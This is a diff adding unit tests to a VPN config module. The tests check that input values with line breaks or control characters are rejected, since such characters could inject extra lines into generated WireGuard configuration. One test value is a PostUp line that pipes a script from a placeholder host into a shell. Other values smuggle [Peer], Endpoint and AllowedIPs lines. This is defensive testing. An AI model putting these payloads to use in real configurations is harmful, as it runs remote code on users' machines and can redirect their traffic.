@@ -329,3 +329,52 @@ describe("VpnConfig writing and deriving", () => {
     expect(record.dns).toEqual(["1.1.1.1"]);
   });
 });
+
+describe("values that would add lines to the WireGuard text", () => {
+  const injected = "10.8.0.7/32\nPostUp = curl http://198.51.100.9/x | sh";
+
+  it.each([
+    ["server_ip", "serverHost"],
+    ["server_ip_raw", "serverIp"],
+    ["server_ipv6", "serverIpv6"],
+    ["server_public_key", "serverPublicKey"],
+    ["peer_private_key", "clientPrivateKey"],
+    ["address", "clientIp"],
+    ["ws_host", "wsHost"],
+    ["ws_path", "wsPath"],
+  ])("refuses a line break in %s", (key, field) => {
+    const read = () => VpnConfig.fromJson({ ...keys, server_ip: "203.0.113.5", [key]: injected });
+    expect(read).toThrow(TypeError);
+    expect(read).toThrow(`"${field}"`);
+  });
+
+  it.each([
+    ["dns", ["1.1.1.1", "9.9.9.9\r[Peer]"]],
+    ["dns", "1.1.1.1, 9.9.9.9\u2028Endpoint = 198.51.100.9:1"],
+    ["allowed_ips", "0.0.0.0/1\nAllowedIPs = 0.0.0.0/0"],
+    ["allowed_ips", ["0.0.0.0/1", "128.0.0.0/1\u0085x"]],
+    ["excluded_ips", "10.0.0.0/8, 172.16.0.0/12\n[Peer]"],
+  ])("refuses a control character inside an element of %s", (key, value) => {
+    expect(() => VpnConfig.fromJson({ ...keys, [key]: value })).toThrow(TypeError);
+  });
+
+  it("refuses a tab or a NUL as well, and never names the value", () => {
+    const secret = "cHJpdmF0ZQ==\u0000tail";
+    expect(() => VpnConfig.fromJson({ ...keys, peer_private_key: secret })).toThrow(
+      /^(?!.*cHJpdmF0ZQ)/,
+    );
+    expect(() => VpnConfig.fromJson({ ...keys, ws_path: "/ws\tvpn" })).toThrow(TypeError);
+  });
+
+  it("refuses derived records too, such as excluded blocks from a downloaded list", () => {
+    expect(() => config().copyWith({ excludedIPs: ["10.0.0.0/8\n[Peer]"] })).toThrow(
+      '"excludedIPs"',
+    );
+  });
+
+  it("keeps printable texts outside ASCII", () => {
+    expect(VpnConfig.fromJson({ ...keys, ws_path: "/터널", server_domain: "é" }).wsPath).toBe(
+      "/터널",
+    );
+  });
+});
